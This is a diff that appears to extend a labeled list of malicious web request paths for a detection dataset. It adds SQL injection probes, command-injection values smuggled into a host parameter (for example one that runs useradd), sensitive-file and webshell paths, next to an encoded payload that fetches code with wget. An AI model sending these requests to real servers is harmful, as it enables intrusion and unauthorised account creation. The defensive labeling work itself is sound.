@@ -1607,7 +1607,12 @@ for cat, path in [("sqli", "/news/search?q='%22/$[].%3E"), ("sqli", "/producto/f
                   ("sensitive-file", "/aws.env.json"), ("sensitive-file", "/api/shared/config/config.env"),
                   ("sensitive-file", "/www.example.org.sql.7z"), ("sensitive-file", "/cgi-bin.tar.gz"),
                   ("cmdi", "/.well-known/slicemap.php?wall=c3lzdGVtKCd3Z2V0IGh0dHBzOi8vcGFzdGViaW4uY29t"),
-                  ("cmdi", "/assets/images/images.php?wall=dmFyX2R1bXAoNDM2MzQ1NzU0KTs=")]:
+                  ("cmdi", "/assets/images/images.php?wall=dmFyX2R1bXAoNDM2MzQ1NzU0KTs="),
+                  ("sqli", "/iweb/index.php?Gender=men%27&Category=shorts"), ("sqli", "/en/Ongoing-Projects'A=0"),
+                  ("sqli", "/item.php?id=%3B"), ("sqli", "/contacts.php?email=%25"),
+                  ("cmdi", "/ping.php?host=x%7Cuseradd%20hacker"), ("cmdi", "/ping.php?host=1%3Blsblk"),
+                  ("cmdi", "/ping.php?host=%24()"), ("cmdi", "/ping.php?host=%0d%0a"),
+                  ("sensitive-file", "/etc/postgresql/14/main/pg_hba.conf"), ("webshell", "/wp-configs.php")]:
     add(cat, path)
 
 # dedupe, keep order
